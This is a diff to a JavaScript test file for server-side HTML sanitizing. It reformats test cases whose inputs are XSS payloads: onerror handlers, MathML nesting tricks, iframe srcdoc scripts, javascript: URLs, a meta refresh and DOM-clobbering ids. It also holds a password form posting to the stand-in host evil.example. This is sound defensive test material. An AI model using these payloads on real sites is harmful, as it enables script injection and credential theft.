@@ -35,8 +35,11 @@ describe('server HTML', () => {
     ['MathML nesting', '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=1"></style></mglyph></table></mtext></math>'],
     ['escaped markup the un-escaping arms', '&lt;img src=x onerror=&quot;window.__xss=1&quot;&gt;&amp;lt;script&amp;gt;window.__xss=1&amp;lt;/script&amp;gt;'],
     ['a style sheet', '<style>body{display:none} *{color:red}</style><p>正文</p>'],
-    ['inline styles and the app\'s classes', '<p style="position:fixed;inset:0;z-index:99999" class="ion-page">正文</p>'],
-    ['a form, a base and a meta refresh', '<form action="https://evil.example/"><input name="pwd"><button>提交</button></form><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
+    ["inline styles and the app's classes", '<p style="position:fixed;inset:0;z-index:99999" class="ion-page">正文</p>'],
+    [
+      'a form, a base and a meta refresh',
+      '<form action="https://evil.example/"><input name="pwd"><button>提交</button></form><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
+    ],
     ['frames and objects', '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe><object data="javascript:alert(1)"></object><embed src="x.swf">'],
     ['ids that clobber globals', '<img name="cookie" id="__torvaneTest"><a id="location" href="https://example.org/">x</a>'],
     ['broken markup', '<p><b>未闭合 <i>文字<a href="https://example.org/"'],
